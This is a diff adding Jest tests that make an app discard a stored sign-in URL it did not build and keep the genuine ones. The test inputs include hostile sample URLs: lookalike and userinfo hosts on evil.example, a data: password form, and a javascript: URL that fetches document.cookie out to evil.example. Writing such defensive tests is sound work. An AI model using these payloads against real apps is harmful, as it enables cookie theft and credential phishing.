@@ -4,6 +4,8 @@ import { FakePushMessaging, memoryPlatform } from '@test/platform/memoryPlatform
 import { startTestPortal, testPortalForFile } from '@test/testPortal';
 
 import { ApiConstants } from '@/Configuration/ApiConstants';
+import { baseUrl } from '@/Configuration/settings';
+import { LoginController } from '@/Controllers/LoginController';
 import { signInUrl } from '@/Login/signInUrl';
 import { installPlatform } from '@/platform';
 import {
@@ -327,5 +329,68 @@ describe('parseServerVersion', () => {
     ['-1', -1],
   ])('%p → %p', (text, expected) => {
     expect(parseServerVersion(text)).toBe(expected);
+  });
+});
+
+describe('a stored sign-in address the app did not build', () => {
+  let errors: jest.SpyInstance;
+  beforeEach(() => {
+    fixture.portal.state.log.length = 0;
+    errors = jest.spyOn(console, 'error').mockImplementation(() => {});
+  });
+  afterEach(() => errors.mockRestore());
+
+  const query = VALID.slice(VALID.indexOf('?'));
+  const base = new URL(baseUrl);
+  it.each([
+    ['another origin', `https://evil.example/web/guest/mobile/login${query}`],
+    [
+      'a host that only begins with the portal’s',
+      `${baseUrl}.evil.example/web/guest/mobile/login${query}`,
+    ],
+    [
+      'user info naming the portal',
+      `${base.protocol}//${base.host}@evil.example/web/guest/mobile/login${query}`,
+    ],
+    [
+      'another scheme on the portal’s host',
+      `${base.protocol === 'https:' ? 'http' : 'https'}://${base.host}/web/guest/mobile/login${query}`,
+    ],
+    ['a data: page asking for the password', 'data:text/html,<form><input type=password></form>'],
+    ['javascript:', `javascript:fetch('https://evil.example/?'+document.cookie)//${VALID}`],
+    ['the same origin on another path', `${baseUrl}/web/guest/evil${query}`],
+    ['the sign-in path continued', `${baseUrl}/web/guest/mobile/login/hop/1${query}`],
+    ['the sign-in address inside another', `https://evil.example/?next=${VALID}`],
+  ])('%s: removed unchecked, login, and only the fact logged', async (_, stored) => {
+    const services = fixture.install();
+    fixture.push.token = 'device-token';
+    services.store.setString('loginUrl', stored);
+    // Watched, not replaced: a fault here would send the request.
+    const checks = jest.spyOn(LoginController.prototype, 'getRequest');
+
+    await expect(startupRouting()).resolves.toEqual(toLogin);
+
+    expect(checks).not.toHaveBeenCalled();
+    checks.mockRestore();
+    expect(services.store.getString('loginUrl')).toBeUndefined();
+    expect(services.store.getString('id')).toBe('device-token');
+    expect(fixture.portal.state.log.map((r) => r.path)).not.toContain(SIGN_IN_PATH);
+    expect(errors.mock.calls).toEqual([
+      ['Removed a stored sign-in address that the app did not build'],
+    ]);
+  });
+
+  it.each([
+    ['the business sign-in', VALID],
+    [
+      'the personal sign-in',
+      signInUrl(ApiConstants.logInUserUrlWithOTP, '9876543210', encryptCredential('123456'), ''),
+    ],
+  ])('%s the app built: checked and kept', async (_, stored) => {
+    const services = fixture.install();
+    services.store.setString('loginUrl', stored);
+    await expect(startupRouting()).resolves.toEqual(toHome);
+    expect(services.store.getString('loginUrl')).toBe(stored);
+    expect(errors).not.toHaveBeenCalled();
   });
 });
